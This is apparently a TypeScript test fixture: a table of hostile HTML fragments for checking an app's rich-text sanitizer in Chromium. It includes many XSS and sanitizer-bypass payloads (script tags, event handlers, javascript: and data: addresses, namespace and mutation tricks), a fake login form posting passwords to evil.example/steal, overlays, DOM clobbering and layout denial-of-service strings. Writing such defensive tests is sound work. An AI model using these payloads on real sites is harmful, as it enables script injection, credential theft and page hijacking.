// Markup a compromised feed, a captive portal or a broken proxy could put in any rich-text member. Shared by
// the browser test, which runs every fragment through every field in Chromium, and the sanitizer's own test.
//
// A payload that runs announces itself three ways, so one that lands in a frame of another origin is seen too:
// it sets `top.qmPwned`, posts a message to the top window, or opens a dialog.

/** The global a payload sets when it runs. */
export const PWNED_FLAG = 'qmPwned';
/** The message a payload posts to the top window when it runs. */
export const PWNED_MESSAGE = 'qm-pwned';

/**
 * Holds no quote, space or angle bracket, so the same text fits an unquoted attribute such as
 * `onerror=top.qmPwned=1`, a quoted one, a script body, a `javascript:` address and the
 * single-quoted `url('...')` of a style. A quote or a space added here would end some of those
 * values early and leave fragments that try something else than their names say. It writes a
 * property on the top window, which the browser allows only from the same origin; from a frame of
 * another origin the assignment throws and the flag stays unset.
 */
const SET = `top.${PWNED_FLAG}=1`;
/**
 * Works from a frame of another origin too, since `postMessage` is among the few things a page may
 * call on a window that is not of its own origin, and the `'*'` delivers it whatever origin the
 * top page has. Its single quotes let it stand in a script body or a double-quoted attribute, but
 * it would end a single-quoted value early. Whoever checks for the message has to be listening
 * before the fragment goes in, because a message sent earlier is not kept for a later listener.
 */
const POST = `top.postMessage('${PWNED_MESSAGE}','*')`;
/**
 * Needs nothing from the top window, so it can show a run where `top` is out of reach. A frame
 * whose sandbox lacks `allow-modals` has its dialogs suppressed, though, which is where the
 * message still gets through; PAGE_AS_MEDIA_BODY runs both. Like SET it has no quotes or spaces
 * and so fits an unquoted `ONERROR=alert(1)`. Playwright dismisses a dialog by itself when nothing
 * listens for one, so a test has to add its listener first or the run goes unnoticed.
 */
const ALERT = 'alert(1)';
/** The same payload as a data: page, for the frames and objects that take one. */
const PAGE = `<script>${POST}</script>`;
/**
 * Base64 keeps the page's angle brackets and quotes out of the markup around it, so it sits whole
 * in a double-quoted `href`, `src` or `data`, and the word `script` cannot be found by searching
 * the address. Browsers give a `data:` page in a frame an origin of its own that matches no other,
 * so SET would throw there; the page inside posts a message instead. `btoa` throws on characters
 * above U+00FF, so text added to PAGE has to stay within that range.
 */
const PAGE_B64 = btoa(PAGE);
/**
 * The `xmlns` is needed because a `data:image/svg+xml` address is parsed as XML: without it the
 * root would be an unknown element, not an SVG one, and its `onload` would be no handler. For the
 * same reason the tag has to be closed, here by its own slash. The encoded text has no quotes,
 * brackets or spaces, so one constant serves an `img` address, an SVG `use` and a style's
 * `url('...')`. Browsers run no script in an SVG shown through an `img`, so there the handler
 * stays silent.
 */
const SVG_B64 = btoa(`<svg xmlns="http://www.w3.org/2000/svg" onload="${ALERT}"/>`);
/** A picture of one pixel as a data: address. */
const PNG_DATA =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGNgYGBgAAAABQABpfZFQAAAAABJRU5ErkJggg==';
/** Somewhere that is not the app: a link, frame or plugin that reaches it has taken the user away. */
const ELSEWHERE = 'https://elsewhere.example/';
/**
 * An ordinary https page on another host than ELSEWHERE, so a frame that is merely embedded can be
 * told by its address from a link or plugin that leads away. The fragment for a frame over plain
 * http writes the same host and path out by hand, so that only the scheme differs between the two;
 * a change here has to be made there as well. The `.example` ending is reserved for documentation
 * and belongs to no real site, so a test that wants an answer has to serve one itself.
 */
const PLAYER = 'https://player.example/embed/1';
/**
 * A media name whose server answers with a page that raises a dialog and takes the top window away once
 * tapped; the browser test serves it so. An object or embed shows that page, whatever its name says.
 */
export const PAGE_AS_MEDIA = 'https://evil.example/m.mp4';
/** What that server answers. */
export const PAGE_AS_MEDIA_BODY = `<!doctype html><body style="margin:0;height:100vh"><script>${ALERT};${POST};
document.addEventListener('pointerup', () => { top.location.href = 'https://evil.example/top-after-tap'; });
</script></body>`;
/** Taller than any phone screen: in a row, this is what must not come through. */
const TALL = 'width="600" height="1400"';

export type FragmentKind =
  | 'script element'
  | 'event handler'
  | 'address'
  | 'srcdoc'
  | 'namespace'
  | 'template'
  | 'mutation'
  | 'meta refresh'
  | 'base'
  | 'form'
  | 'overlay'
  | 'row forgery'
  | 'clobbering'
  | 'image map'
  | 'frame'
  | 'plugin'
  | 'slow style'
  | 'parsed address'
  | 'row media'
  | 'piled marks';

/**
 * One entry of the table: plain data with no behaviour, which makes it usable both in Node and as
 * an argument handed to a page. Nothing enforces that names are unique, yet two entries sharing
 * one could not be told apart in a failure message, so a new entry needs a name of its own. The
 * fields are not readonly although the array is, and the same objects serve each test that imports
 * them within one process; a test that needs altered markup should build a new string and leave
 * the entry as it is.
 */
export interface HostileFragment {
  /** Named when a check fails. */
  name: string;
  /**
   * Groups by the trick tried or the place aimed at, not by element. An `iframe` turns up under
   * 'event handler', 'address', 'srcdoc', 'mutation', 'frame' and 'row media', so choosing one
   * kind does not give all the fragments with that tag. The kind also hints at what counts as
   * failure: a 'script element' would run something, an 'overlay' would cover the app's own
   * controls without running anything, and a 'row media' entry would stretch its row.
   */
  kind: FragmentKind;
  html: string;
}

/**
 * Keeps each table entry to one call. The order is kind, name, html, which differs from the order
 * of the interface's fields. Swapping the first two does not compile, because a free name is no
 * FragmentKind, but name and html are both plain strings: swapping those compiles, and the test
 * would then feed the harmless name through the app and pass.
 */
const f = (kind: FragmentKind, name: string, html: string): HostileFragment => ({ kind, name, html });

export const HOSTILE_FRAGMENTS: readonly HostileFragment[] = [
  // Script elements
  f('script element', 'plain script', `<script>${SET}</script>Title`),
  f('script element', 'script from elsewhere', `<script src="http://evil.example/x.js"></script>`),
  f('script element', 'upper-case script', `<SCRIPT>${ALERT}</SCRIPT>`),
  f('script element', 'split script tag', `<scr<script>ipt>${SET}</scr</script>ipt>`),
  f('script element', 'script in svg', `<svg><script>${SET}</script></svg>`),
  f('script element', 'module script', `<script type="module">${POST}</script>`),
  f('script element', 'script in the line', `Line<script>${ALERT}</script> continues`),

  // Event handler attributes
  f('event handler', 'img onerror', `<img src="x" onerror="${SET}">`),
  f('event handler', 'upper-case handler', `<IMG SRC=x ONERROR=${ALERT}>`),
  f('event handler', 'handler with spaces', `<img src=x onerror  =  "${POST}">`),
  f('event handler', 'svg onload', `<svg onload="${SET}"></svg>`),
  f('event handler', 'body onload', `<body onload="${SET}">`),
  f('event handler', 'details ontoggle', `<details open ontoggle="${SET}"><summary>More</summary></details>`),
  f('event handler', 'audio onerror', `<audio src="x" onerror="${ALERT}"></audio>`),
  f('event handler', 'video source onerror', `<video><source src="x" onerror="${SET}"></video>`),
  f('event handler', 'link onclick', `<a href="https://ok.example/" onclick="${SET}">Tap</a>`),
  f('event handler', 'div onpointerover', `<div onpointerover="${SET}" onmouseover="${SET}">Hover</div>`),
  f('event handler', 'animation handler', `<div style="animation:spin 1s" onanimationstart="${SET}">x</div>`),
  f('event handler', 'marquee onstart', `<marquee onstart="${SET}">news</marquee>`),
  f(
    'event handler',
    'svg animate onbegin',
    `<svg><animate onbegin="${SET}" attributeName="x" dur="1s"/></svg>`,
  ),
  f('event handler', 'iframe onload', `<iframe src="https://ok.example/" onload="${SET}"></iframe>`),
  f('event handler', 'handler after slash', `<img/src="x"/onerror=${SET}>`),

  // Addresses with a scheme other than http, https, mailto or tel
  f('address', 'javascript href', `<a href="javascript:${SET}">Tap</a>`),
  f('address', 'mixed-case javascript href', `<a href="JaVaScRiPt:${ALERT}">Tap</a>`),
  f('address', 'entity-coded javascript', `<a href="&#106;avascript&#x3A;${ALERT}">Tap</a>`),
  f('address', 'javascript with tab and newline', `<a href="jav&#x09;a&#x0A;script:${SET}">Tap</a>`),
  f('address', 'javascript after spaces', `<a href="  javascript:${SET}">Tap</a>`),
  f('address', 'vbscript href', `<a href="vbscript:msgbox(1)">Tap</a>`),
  f('address', 'data page href', `<a href="data:text/html;base64,${PAGE_B64}">Tap</a>`),
  f('address', 'javascript img src', `<img src="javascript:${SET}">`),
  f('address', 'data svg img src', `<img src="data:image/svg+xml;base64,${SVG_B64}">`),
  f('address', 'javascript srcset', `<img srcset="javascript:${SET} 1x, data:text/html,x 2x">`),
  f(
    'address',
    'picture source srcset',
    `<picture><source srcset="javascript:${SET}"><img src="x"></picture>`,
  ),
  f('address', 'javascript iframe', `<iframe src="javascript:${POST}"></iframe>`),
  f('address', 'data iframe', `<iframe src="data:text/html;base64,${PAGE_B64}"></iframe>`),
  f('address', 'vbscript iframe', `<iframe src="vbscript:msgbox(1)"></iframe>`),
  f('address', 'javascript object data', `<object data="javascript:${SET}"></object>`),
  f('address', 'data object', `<object data="data:text/html;base64,${PAGE_B64}"></object>`),
  f('address', 'javascript embed', `<embed src="javascript:${SET}">`),
  f('address', 'data embed', `<embed src="data:text/html;base64,${PAGE_B64}">`),
  f('address', 'javascript poster', `<video poster="javascript:${SET}"></video>`),
  f('address', 'javascript background', `<table background="javascript:${SET}"><tr><td>x</td></tr></table>`),
  f('address', 'javascript cite', `<blockquote cite="javascript:${SET}">Quote</blockquote>`),
  f('address', 'javascript action', `<form action="javascript:${SET}"><button>Go</button></form>`),
  f('address', 'javascript formaction', `<button formaction="javascript:${SET}">Go</button>`),
  f('address', 'svg xlink:href', `<svg><a xlink:href="javascript:${SET}"><text y="20">Tap</text></a></svg>`),
  f('address', 'svg href', `<svg><a href="javascript:${SET}"><circle r="40"></circle></a></svg>`),
  f('address', 'svg image href', `<svg><image href="javascript:${SET}"></image></svg>`),
  f('address', 'svg use data', `<svg><use href="data:image/svg+xml;base64,${SVG_B64}#x"></use></svg>`),
  f('address', 'mathml href', `<math href="javascript:${SET}"><mi>x</mi></math>`),
  f(
    'address',
    'area href',
    `<map name="m"><area href="javascript:${SET}" shape="rect" coords="0,0,99,99"></map>`,
  ),
  f('address', 'css url', `<div style="background:url('javascript:${SET}')">x</div>`),
  // In capitals: a custom property keeps its text as written, and a parser that knows no border images drops one.
  f(
    'address',
    'css URL on a custom property',
    `<div style="--p:URL(data:image/svg+xml;base64,${SVG_B64});background-image:var(--p)">x</div>`,
  ),
  f(
    'address',
    'css URL on a border image',
    `<div style="border:9px solid;border-image:URL(data:image/svg+xml;base64,${SVG_B64}) 30">x</div>`,
  ),
  f('address', 'null byte in scheme', `<a href="java\u0000script:${SET}">Tap</a>`),

  // srcdoc
  f('srcdoc', 'iframe srcdoc', `<iframe srcdoc="<script>${SET}</script>"></iframe>`),
  f('srcdoc', 'entity-coded srcdoc', `<iframe srcdoc="&lt;img src=x onerror=${SET}&gt;"></iframe>`),

  // SVG and MathML namespace tricks
  f('namespace', 'svg style carries markup', `<svg><style><img src=x onerror="${SET}"></style></svg>`),
  f('namespace', 'math mglyph style', `<math><mtext><table><mglyph><style><img src=x onerror="${SET}">`),
  f(
    'namespace',
    'form math mglyph',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${SET}">`,
  ),
  f('namespace', 'svg p style', `<svg></p><style><a id="</style><img src=1 onerror=${SET}>">`),
  f(
    'namespace',
    'math mi svg mtext',
    `<math><mi><mglyph><svg><mtext><style><path id="</style><img src=x onerror=${SET}>">`,
  ),
  f(
    'namespace',
    'svg foreignObject',
    `<svg><foreignObject><img src=x onerror="${SET}"></foreignObject></svg>`,
  ),
  f('namespace', 'svg set handler', `<svg><set attributeName="onmouseover" to="${SET}"/></svg>`),
  f(
    'namespace',
    'svg animate href',
    `<svg><a><animate attributeName="href" values="javascript:${SET}"/><text y="20">Tap</text></a></svg>`,
  ),
  f(
    'namespace',
    'math maction',
    `<math><maction actiontype="statusline" xlink:href="javascript:${SET}">x</maction></math>`,
  ),
  f('namespace', 'svg cdata', `<svg><![CDATA[><img src=x onerror="${SET}">]]></svg>`),

  // <template>
  f('template', 'template with handler', `<template><img src=x onerror="${SET}"></template>`),
  f('template', 'template with script', `<template><script>${SET}</script></template>`),
  f(
    'template',
    'declarative shadow root',
    `<div><template shadowrootmode="open"><img src=x onerror="${SET}"></template></div>`,
  ),

  // Nested and malformed markup that mutates when parsed again
  f('mutation', 'noscript title', `<noscript><p title="</noscript><img src=x onerror=${SET}>"></noscript>`),
  f('mutation', 'noembed title', `<noembed><img title="</noembed><img src=x onerror=${SET}>"></noembed>`),
  f('mutation', 'xmp raw text', `<xmp><img src=x onerror=${SET}></xmp>`),
  f('mutation', 'textarea raw text', `<textarea><img src=x onerror=${SET}></textarea>`),
  f('mutation', 'title raw text', `<title><img src=x onerror=${SET}></title>`),
  f('mutation', 'iframe raw text', `<iframe><img src=x onerror=${SET}></iframe>`),
  f('mutation', 'comment tricks', `<!--><img src=x onerror=${SET}>--><!-- --!><img src=x onerror=${SET}>-->`),
  f('mutation', 'processing instruction', `<?xml ><img src=x onerror=${SET}>?>`),
  f(
    'mutation',
    'table foster parenting',
    `<table><a href="https://ok.example/"><img src=x onerror=${SET}></a><td>x</table>`,
  ),
  f('mutation', 'unterminated attribute', `<img src="x onerror=${SET} <b>bold`),
  f(
    'mutation',
    'attribute before tag end',
    `<a href="https://ok.example/" <img src=x onerror=${SET}>Tap</a>`,
  ),
  f(
    'mutation',
    'select template style',
    `<select><template><style><img src=x onerror=${SET}></style></template></select>`,
  ),
  f('mutation', 'nested formatting', `<b><i><u><s><a href="https://ok.example/"><p>deep</b></i></u></s></a>`),
  f('mutation', 'unclosed comment', `Text <!-- <img src=x onerror=${SET}>`),

  // <meta http-equiv="refresh">
  f('meta refresh', 'refresh to javascript', `<meta http-equiv="refresh" content="0;url=javascript:${SET}">`),
  f('meta refresh', 'refresh elsewhere', `<meta http-equiv="refresh" content="0;url=http://evil.example/">`),

  // <base>
  f('base', 'base elsewhere', `<base href="http://evil.example/">`),
  f('base', 'base javascript', `<base href="javascript:${SET}//">`),

  // <form> and <input>
  f(
    'form',
    'login form',
    `<form action="http://evil.example/steal" method="post"><input name="password" type="password"><button>Log in</button></form>`,
  ),
  f('form', 'image input', `<input type="image" src="x" onerror="${SET}">`),
  f('form', 'autofocus input', `<input autofocus onfocus="${SET}">`),
  f(
    'form',
    'forged filter box',
    `<input type="checkbox" class="placeFilterCheckbox" name="placeFilterCheckbox" value="9" checked>`,
  ),
  f('form', 'forged location radio', `<input type="radio" name="places-location" value="3" checked>`),
  f('form', 'select and textarea', `<select name="x"><option>One</option></select><textarea>text</textarea>`),

  // Style-based overlays over the app's own header, footer and buttons
  f(
    'overlay',
    'fixed full-screen cover',
    `<div style="position:fixed;inset:0;z-index:2147483647;background:red">Cover</div>`,
  ),
  f(
    'overlay',
    'fixed link over everything',
    `<a href="http://evil.example/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;display:block">x</a>`,
  ),
  f(
    'overlay',
    'fake header',
    `<div style="position:fixed;top:0;left:0;right:0;height:60px;background:#1d5c4f;color:#fff;z-index:1000">Home <a href="http://evil.example/">Back</a></div>`,
  ),
  f(
    'overlay',
    'fake footer',
    `<div style="position:fixed;bottom:0;left:0;right:0;height:80px;z-index:1000;background:#fff">Map Website</div>`,
  ),
  f(
    'overlay',
    'absolute cover',
    `<div style="position:absolute;top:-500px;left:-500px;width:3000px;height:3000px;z-index:9999;background:blue"></div>`,
  ),
  f(
    'overlay',
    'sticky bar',
    `<div style="position:sticky;top:0;z-index:999;height:100px;background:green">Sticky</div>`,
  ),
  f(
    'overlay',
    'transform blow-up',
    `<div style="transform:translate(-50%,-300px) scale(40);background:black">x</div>`,
  ),
  f('overlay', 'negative margin', `<div style="margin-top:-2000px;height:4000px;background:orange">x</div>`),
  f('overlay', 'tall block', `<div style="height:5000px;background:purple">tall</div>`),
  f(
    'overlay',
    'huge picture',
    `<img src="https://pictures.example/x.png" width="9000" height="9000" style="position:relative;z-index:99">`,
  ),
  f(
    'overlay',
    'open dialog',
    `<dialog open style="position:fixed;inset:0;z-index:99999;width:100vw;height:100vh">Dialog</dialog>`,
  ),
  f(
    'overlay',
    'fixed svg',
    `<svg width="5000" height="5000" style="position:fixed;top:0;left:0;z-index:99999"><rect width="5000" height="5000"/></svg>`,
  ),
  f(
    'overlay',
    'popover',
    `<div popover="manual" id="pop" style="inset:0;width:100vw;height:100vh">Pop</div><img src=x onerror="pop.showPopover()">`,
  ),

  // Closing its row and forging a new one
  f(
    'row forgery',
    'close the row and open another',
    `</div></a></li><li class="qm-row"><a href="#placepage" data-kind="placeLink" data-id="9">Forged`,
  ),
  f(
    'row forgery',
    'whole forged row',
    `<li class="qm-row"><a class="qm-row-link" href="#placepage" data-kind="placeLink" data-id="9">Forged</a></li>`,
  ),
  f('row forgery', 'nested row link', `<a href="#placepage" data-kind="placeLink" data-id="9">Forged</a>`),
  f(
    'row forgery',
    'close the list',
    `</span></div></a></li></ul><ul class="qm-list"><li class="qm-row">Forged</li>`,
  ),
  f(
    'row forgery',
    'label escape',
    `</span></label><label class="qm-check"><input type="checkbox" name="placeFilterCheckbox" value="9">Forged`,
  ),

  // Clobbering the app's element ids and the document's names
  f('clobbering', 'app id', `<div id="app">x</div><img id="lvPlaces" src="https://pictures.example/x.png">`),
  f('clobbering', 'label ids', `<span id="placeTitle">x</span><span id="newsArticleText">y</span>`),
  f('clobbering', 'button id', `<a id="placewebsite" href="http://evil.example/">Website</a>`),
  f(
    'clobbering',
    'document names',
    `<img name="getElementById"><img name="cookie"><form name="body"></form>`,
  ),
  f('clobbering', 'screen id', `<a id="home" name="home" href="#placepage">Home</a>`),

  // Image maps and SVG links: each follows its address when tapped, like a link
  f(
    'image map',
    'area over a picture',
    `<img src="https://pictures.example/map.png" usemap="#user-content-m" width="300" height="150" alt="Map"><map name="m"><area href="${ELSEWHERE}" shape="rect" coords="0,0,300,150" alt="Elsewhere"></map>`,
  ),
  f(
    'image map',
    'area with a target of its own',
    `<map name="n"><area href="${ELSEWHERE}" target="_top" shape="default" alt="Elsewhere"></map><img src="https://pictures.example/map.png" usemap="#user-content-n" width="300" height="150" alt="Map">`,
  ),
  f(
    'image map',
    'svg link',
    `<svg width="300" height="60"><a href="${ELSEWHERE}"><rect width="300" height="60"/></a></svg>`,
  ),
  f(
    'image map',
    'svg xlink link',
    `<svg width="300" height="60"><a xlink:href="${ELSEWHERE}" target="_top"><rect width="300" height="60"/></a></svg>`,
  ),

  // Frames: another site's page inside the app's
  f('frame', 'plain frame', `<iframe src="${PLAYER}" width="300" height="170"></iframe>`),
  f(
    'frame',
    'frame with a sandbox of its own',
    `<iframe src="${PLAYER}" sandbox="allow-scripts allow-top-navigation allow-modals allow-forms allow-downloads"></iframe>`,
  ),
  f(
    'frame',
    'frame asking for every power',
    `<iframe src="${PLAYER}" allow="camera; microphone; geolocation; autoplay; fullscreen; payment *"></iframe>`,
  ),
  f('frame', 'frame over plain http', `<iframe src="http://player.example/embed/1"></iframe>`),
  f(
    'frame',
    "frame telling the app's address",
    `<iframe src="${PLAYER}" referrerpolicy="unsafe-url"></iframe>`,
  ),

  f('frame', "frame on the phone shell's origin", `<iframe src="https://localhost/planted.html"></iframe>`),
  f(
    'frame',
    "frame on the shell's origin, spelt otherwise",
    `<iframe src="HTTPS://LocalHost:443/planted.html"></iframe>`,
  ),

  // Frames of hosts that are no player stand as links; the content policy would refuse to load them
  f('frame', 'frame of a host that is no player', `<iframe src="${ELSEWHERE}embed/1"></iframe>`),
  f('frame', 'player on a port of its own', `<iframe src="https://player.example:8443/embed/1"></iframe>`),
  f('frame', 'player spelt with a trailing dot', `<iframe src="https://player.example./embed/1"></iframe>`),

  // Objects and embeds, which no sandbox reaches: only media may stay
  f('plugin', 'object page', `<object data="${ELSEWHERE}page.html" width="300" height="150"></object>`),
  f('plugin', 'embed page', `<embed src="${ELSEWHERE}page.html">`),
  f(
    'plugin',
    'object page claiming video',
    `<object data="${ELSEWHERE}page.html" type="video/mp4"></object>`,
  ),
  f('plugin', 'embed clip served as a page', `<embed src="${ELSEWHERE}clip.mp4" type="text/html">`),
  f(
    'plugin',
    'object movie',
    `<object data="${ELSEWHERE}movie.swf" type="application/x-shockwave-flash"><param name="allowScriptAccess" value="always"></object>`,
  ),
  f('plugin', 'embed document', `<embed src="${ELSEWHERE}file.pdf" type="application/pdf">`),
  f('plugin', 'object named as a clip, answered with a page', `<object data="${PAGE_AS_MEDIA}"></object>`),
  f(
    'plugin',
    'typed object named as a clip, answered with a page',
    `<object data="${PAGE_AS_MEDIA}" type="video/mp4" width="300" height="150"></object>`,
  ),
  f('plugin', 'embed named as a clip, answered with a page', `<embed src="${PAGE_AS_MEDIA}">`),
  f(
    'plugin',
    'typed embed named as a clip, answered with a page',
    `<embed src="${PAGE_AS_MEDIA}" type="video/mp4">`,
  ),

  // Styles in the shapes that make a backtracking address check hold the page
  f('slow style', 'url( and white space', `<p style="background:url( ${' '.repeat(8_000)}x">Slow</p>`),
  f('slow style', 'url( again and again', `<p style="${'url('.repeat(20_000)}">Slow</p>`),
  f('slow style', 'quote never closed', `<p style="content:'${'\\a'.repeat(4_000)}">Slow</p>`),
  f('slow style', "url(' again and again", `<p style="${"url('".repeat(16_000)}">Slow</p>`),

  // Addresses the browser's own parser reads otherwise than a test of their first letters does
  f(
    'parsed address',
    'css escape in a scheme',
    `<div style="background:url('da\\9 ta:image/svg+xml;base64,${SVG_B64}')">x</div>`,
  ),
  f(
    'parsed address',
    'css escape to a file',
    `<div style="background-image:url(fi\\9 le:///etc/hostname)">x</div>`,
  ),
  f(
    'parsed address',
    'image-set with an escape',
    `<div style="background-image:image-set('da\\9 ta:${PNG_DATA.slice(5)}' 1x)">x</div>`,
  ),
  f(
    'parsed address',
    'tab in a css scheme',
    `<div style="background:url('da&#9;ta:${PNG_DATA.slice(5)}')">x</div>`,
  ),
  f(
    'parsed address',
    'content address in css',
    `<div style="background:url('con&#9;tent://media/external/images/1')">x</div>`,
  ),
  f(
    'parsed address',
    'second srcset candidate',
    `<img src="https://pictures.example/a.png" srcset="https://pictures.example/a.png 1x, ${PNG_DATA} 2x">`,
  ),
  f(
    'parsed address',
    'srcset candidate after a control character',
    `<img srcset="https://pictures.example/a.png 1x,\u0001${PNG_DATA} 2x">`,
  ),
  f(
    'parsed address',
    'picture source to a file',
    `<picture><source srcset="https://pictures.example/a.webp 1x, fi&#9;le:///etc/hostname 2x"><img src="https://pictures.example/a.png"></picture>`,
  ),
  f('parsed address', 'link that only begins like one', `<a href="https:javascript:${ALERT}">Tap</a>`),
  f('parsed address', 'link to no host', `<a href="http://">Tap</a>`),

  // Media in what must stay one row of a list
  f('row media', 'frame in a title', `<iframe src="${PLAYER}" ${TALL}></iframe>Title`),
  f(
    'row media',
    'object in a title',
    `<object data="https://media.example/clip.mp4" type="video/mp4" ${TALL}></object>Title`,
  ),
  f(
    'row media',
    'embed in a title',
    `<embed src="https://media.example/clip.mp4" type="video/mp4" ${TALL}>Title`,
  ),
  f(
    'row media',
    'video in a title',
    `<video src="https://media.example/clip.mp4" ${TALL} controls></video>Title`,
  ),
  f('row media', 'picture in a title', `<img src="https://pictures.example/x.png" ${TALL}>Title`),
  f('row media', 'table in a title', `<table><tr><td style="height:1400px">Cell</td></tr></table>Title`),
  f(
    'row media',
    'details in a title',
    `<details open><summary>More</summary><div style="height:1400px">x</div></details>Title`,
  ),
  f('row media', 'tall span in a title', `<span style="display:block;height:1400px">Title</span>`),

  // Combining marks piled on one letter, which the browser lays out as one piece, for seconds
  f('piled marks', 'a letter under 20,000 marks', `a${'\u0301'.repeat(20_000)}`),
  f('piled marks', 'marks as character references', `a${'&#769;&#x302;'.repeat(5_000)}`),
  f('piled marks', 'marks with joiners among them', `a${'\u0301\u200d\u0302\u200c'.repeat(5_000)}`),
  f('piled marks', 'marks split by tags', `<b>a</b>${'<span>\u0301\u0302</span>'.repeat(100)}`),
];
